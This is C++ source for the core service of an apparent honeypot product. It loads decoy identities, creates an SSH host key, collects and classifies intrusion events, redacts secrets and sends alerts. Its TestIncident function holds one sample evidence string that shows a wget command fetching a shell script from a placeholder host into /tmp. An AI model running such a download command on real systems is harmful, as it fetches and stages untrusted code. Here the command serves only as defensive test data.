#include "core/service/service.h"

#include <malloc.h>
#include <openssl/evp.h>
#include <openssl/pem.h>

#include <chrono>
#include <cstdlib>

#include "base/file.h"
#include "base/ip.h"
#include "base/random.h"
#include "core/config/helpers.h"
#include "core/config/packages.h"
#include "core/modules/bundled.h"
#include "core/network/network.h"
#include "core/store/alerting.h"

namespace core {
namespace {

using namespace std::chrono_literals;

bool UpdateChecksDisabled() {
  const char* v = std::getenv("VELLASTONE_DISABLE_UPDATE_CHECKS");
  return v != nullptr && std::string_view(v) == "1";
}

}  // namespace

base::Result<std::string> LoadOrCreateSSHKey(const std::string& data_dir) {
  const std::string path = base::JoinPath(data_dir, "ssh-key");
  if (auto existing = base::ReadFileLimited(path, 1 << 20, "ssh-key is too large")) return *existing;
  EVP_PKEY* key = EVP_PKEY_Q_keygen(nullptr, nullptr, "ED25519");
  if (key == nullptr) return base::Fail("generate ssh host key: key generation failed");
  BIO* bio = BIO_new(BIO_s_mem());
  const bool written = PEM_write_bio_PrivateKey(bio, key, nullptr, nullptr, 0, nullptr, nullptr) == 1;
  EVP_PKEY_free(key);
  char* data = nullptr;
  const long len = BIO_get_mem_data(bio, &data);
  std::string pem = written && len > 0 ? std::string(data, static_cast<size_t>(len)) : "";
  BIO_free(bio);
  if (pem.empty()) return base::Fail("generate ssh host key: encoding failed");
  VS_TRY(base::WriteFileAtomic(path, pem, {.temp_prefix = ".ssh-key-"}));
  return pem;
}

base::Status AddDesktopNotification(Store& store) {
  bool done = false;
  if (store.Get("desktop-default-v1", done) && done) return {};
  std::lock_guard lock(store.Mu());
  // Read before the transaction: a transaction holds the one connection.
  core::Config cfg = store.Config();
  auto tx = store.DB().Begin();
  if (!tx) return std::unexpected(tx.error());
  bool has_desktop = false;
  for (const auto& n : cfg.notifications) has_desktop |= n.kind == "desktop";
  if (!has_desktop) {
    Notification desktop;
    desktop.id = "local-desktop";
    for (const auto& n : cfg.notifications) {
      if (n.id == desktop.id) desktop.id = "desktop-" + ID();
    }
    desktop.kind = "desktop";
    desktop.name = "This computer";
    desktop.enabled = true;
    cfg.notifications.insert(cfg.notifications.begin(), desktop);
    cfg.revision += 1;
    VS_TRY(SetSetting(*tx, "config", cfg));
  }
  VS_TRY(SetSetting(*tx, "desktop-default-v1", true));
  return tx->Commit();
}

std::string InventoryNetwork(const core::Config& cfg) {
  const auto bind = base::IPAddr::Parse(cfg.bindAddress);
  const bool loopback = bind && bind->IsLoopback();
  if (cfg.allowUnfamiliarNetworks && !loopback) {
    for (const Network& n : Networks()) {
      if (n.address != cfg.bindAddress || (!cfg.bindInterface.empty() && n.name != cfg.bindInterface)) continue;
      if (n.verified && n.fingerprint.starts_with("v2:")) return n.fingerprint;
      return "unverified:" + n.name + ":" + n.address;
    }
    return "unverified:" + cfg.bindInterface + ":" + cfg.bindAddress;
  }
  if (cfg.networkFingerprint.starts_with("v2:")) return cfg.networkFingerprint;
  return "local:" + cfg.bindInterface + ":" + cfg.bindAddress;
}

Service::Service(Store& store, std::string worker_path) : store_(store), worker_path_(std::move(worker_path)) {}

Service::~Service() { Close(); }

base::Result<std::unique_ptr<Service>> Service::NewServiceWithEngineWorker(Store& store,
                                                                         const std::string& worker_path) {
  if (worker_path.empty()) return base::Fail("engine worker path required");
  std::unique_ptr<Service> s(new Service(store, worker_path));
  if (auto started = s->Start(); !started) {
    s->ctx_.request_stop();
    return std::unexpected(started.error());
  }
  return s;
}

base::Status Service::Start() {
  instance_id_ = ID();
  log_ = diagnostics::New(store_.Dir(), "service");
  config_ = store_.Config();
  started_ = Now();

  auto identities = LoadDecoyIdentities(store_.Dir());
  if (!identities) return std::unexpected(identities.error());
  identities_ = std::move(*identities);
  auto key = LoadOrCreateSSHKey(store_.Dir());
  if (!key) return std::unexpected(key.error());
  ssh_key_ = std::move(*key);
  auto host = NewIsolatedEngineHost(ctx_.get_token(), worker_path_, {identities_, ssh_key_});
  if (!host) return std::unexpected(host.error());
  host_ = std::move(*host);

  const std::string stored = base::json::Encode(config_);
  VS_TRY(PreserveBundledPins(config_, store_.Dir()));
  if (base::json::Encode(config_) != stored) {
    config_.revision += 1;
    VS_TRY(store_.Set("config", config_));
  }
  VS_TRY(InstallBundledEngines(store_.Dir()));
  desktop_ = desktop::New(store_.Dir());
  sender_ = std::make_unique<NotificationSender>(store_, [this] { return Config(); }, desktop_.get(),
                                                 [this](std::string topic) { Broadcast(topic); }, log_);
  StoreSettings settings(store_);
  VS_TRY(RememberOverrides(settings, config_));
  auto explorer = Explorer::New(store_);
  if (!explorer) return std::unexpected(explorer.error());
  explorer_ = std::move(*explorer);

  {
    std::lock_guard lock(change_);
    Reconcile(Config());
  }

  // The ten tasks, in their order. A task whose package is not part of this build is listed
  // without a thread.
  const std::stop_token stop = ctx_.get_token();
  tasks_.push_back({"discovery scheduler", {}});
  tasks_.push_back({"event collector", std::jthread([this] { Collect(); })});
  tasks_.push_back({"sharing sender", {}});
  tasks_.push_back({"external-scan loop", {}});
  tasks_.push_back({"notification sender", std::jthread([this, stop] { sender_->Run(stop); })});
  tasks_.push_back({"maintenance", std::jthread([this, stop] { Maintenance(stop); })});
  tasks_.push_back({"network watcher", std::jthread([this, stop] { WatchNetwork(stop); })});
  tasks_.push_back({"local discovery", {}});
  tasks_.push_back({"module updater", {}});
  tasks_.push_back({"application update checker", {}});
  (void)UpdateChecksDisabled;

  log_.Record("service.ready");
  return {};
}

core::Config Service::Config() {
  std::shared_lock lock(mu_);
  core::Config copy;
  // A copy through JSON shares nothing with the live record.
  (void)base::json::Decode(base::json::Encode(config_), copy);
  return copy;
}

core::Config Service::SnapshotConfig() {
  core::Config c = Config();
  {
    std::shared_lock lock(mu_);
    for (Module& m : c.modules) {
      auto st = status_.find(m.id);
      m.status = st == status_.end() ? "disabled" : st->second;
      auto d = details_.find(m.id);
      m.detail = d == details_.end() ? "" : d->second;
    }
  }
  for (Notification& n : c.notifications) {
    for (std::string* secret : {&n.url, &n.token, &n.userKey, &n.password}) {
      if (!secret->empty()) *secret = "********";
    }
  }
  return c;
}

void Service::Emit(Event event) {
  std::shared_lock emit_lock(emit_mu_);
  if (closing_) return;
  if (event.at.IsZero()) event.at = Now();
  bool retain = false;
  {
    std::shared_lock lock(mu_);
    const Module* decoy = nullptr;
    for (const Module& m : config_.modules) {
      if (m.id == event.moduleId) {
        decoy = &m;
        break;
      }
    }
    static const Module kNone{};
    const Module& m = decoy ? *decoy : kNone;
    if (m.secretCapture == "redact" || m.secretCapture == "retain") {
      retain = m.secretCapture == "retain";
    } else {
      retain = config_.secretCapture == "retain";
    }
    event = ClassifyEvent(std::move(event), m);
  }
  event = store_.PrepareSecrets(retain, std::move(event));
  if (!events_.TryPush(std::move(event))) dropped_.fetch_add(1);
}

void Service::Collect() {
  while (auto next = events_.Pop()) {
    Event event = std::move(*next);
    const core::Config cfg = Config();
    const std::string current = InventoryNetwork(cfg);
    if (event.networkId.empty()) event.networkId = current;
    // Passive discovery's knowledge of the source device joins here once discovery runs; until
    // then an event keeps the MAC and name its session had.
    if (event.networkId == current && !event.synthetic && !event.sourceMac.empty()) {
      store_.ObserveDevice(event.sourceIp, event.sourceMac, event.deviceName, LookupMacVendor(event.sourceMac));
    }
    auto recorded = store_.Record(std::move(event), cfg.alertThreshold);
    if (!recorded) {
      dropped_.fetch_add(1);
      continue;
    }
    Broadcast("event");
    if (recorded->notify) QueueNotifications(store_, cfg, recorded->incident);
  }
}

void Service::Broadcast(const std::string& topic) {
  std::lock_guard lock(sub_mu_);
  for (const auto& ch : subscribers_) (void)ch->try_send(boost::system::error_code(), topic);
}

std::shared_ptr<TopicChannel> Service::Subscribe(boost::asio::any_io_executor ex) {
  auto ch = std::make_shared<TopicChannel>(ex, 8);
  std::lock_guard lock(sub_mu_);
  subscribers_.insert(ch);
  return ch;
}

void Service::Unsubscribe(const std::shared_ptr<TopicChannel>& ch) {
  std::lock_guard lock(sub_mu_);
  subscribers_.erase(ch);
}

void Service::TestIncident() {
  struct Sample {
    const char *kind, *summary, *evidence, *severity;
  } samples[] = {
      {"authentication", "Sample: an unknown device tried to sign in to the camera", "username=admin password=[redacted]",
       "medium"},
      {"command", "Sample: the device attempted a download in a simulated shell",
       "wget http://downloads.example.invalid/update.sh -O /tmp/update.sh - recorded only, never downloaded", "high"},
  };
  for (const Sample& s : samples) {
    Event e;
    e.kind = s.kind;
    e.summary = s.summary;
    e.evidence = s.evidence;
    e.severity = s.severity;
    e.sourceIp = "192.0.2.24";
    e.moduleId = "reolink";
    e.synthetic = true;
    e.sessionId = "sample";
    Emit(std::move(e));
  }
}

void Service::Maintenance(std::stop_token stop) {
  base::Time last_prune;
  CoverageMonitor coverage;
  while (base::SleepFor(stop, 30s)) {
    coverage.Check(host_.get(), log_, Now());
    {
      std::lock_guard lock(change_);
      Reconcile(Config());
    }
    if (host_->ReleaseIdle()) malloc_trim(0);
    if (last_prune.IsZero() || Now().Sub(last_prune) > std::chrono::hours(1)) {
      store_.Prune(Config());
      last_prune = Now();
    }
  }
}

void Service::WatchNetwork(std::stop_token stop) {
  std::string last;
  while (base::SleepFor(stop, 5s)) {
    std::lock_guard lock(change_);
    const core::Config c = Config();
    const NetworkGuard guard = AssessNetwork(Networks(), c);
    const std::string now = base::json::Encode(guard);
    if (now == last) continue;
    Reconcile(c);
    log_.Record(guard.allowed ? "network.allowed" : "network.paused");
    Broadcast("network");
    last = now;
  }
}

void Service::Close() {
  std::call_once(close_once_, [this] {
    ctx_.request_stop();
    // Scans end first: they emit events and write the store.
    if (explorer_) explorer_->Close();
    auto join = [this](std::string_view name) {
      for (Task& t : tasks_) {
        if (t.name == name && t.thread.joinable()) t.thread.join();
      }
    };
    // The periodic tasks end at the stop; they are waited for, so that none of them touches the
    // store after it is closed.
    join("maintenance");
    join("network watcher");
    std::lock_guard change(change_);
    {
      std::unique_lock lock(mu_);
      for (auto& [key, instance] : instances_) instance->Stop();
    }
    {
      // Sessions end as their connections close; none may outlive the engine host.
      std::unique_lock lock(sessions_mu_);
      sessions_cv_.wait_for(lock, std::chrono::seconds(15), [this] { return active_sessions_ == 0; });
    }
    {
      std::unique_lock emit(emit_mu_);
      closing_ = true;
      events_.Close();
    }
    // The collector stores every event queued before the queue closed.
    join("event collector");
    for (Task& t : tasks_) {
      if (t.thread.joinable()) t.thread.join();
    }
    {
      std::lock_guard lock(sub_mu_);
      for (const auto& ch : subscribers_) ch->close();
    }
    if (desktop_) desktop_->Close();
    if (host_) host_->Close();
    store_.Close();
    log_.Record("service.stopped");
  });
}

}  // namespace core
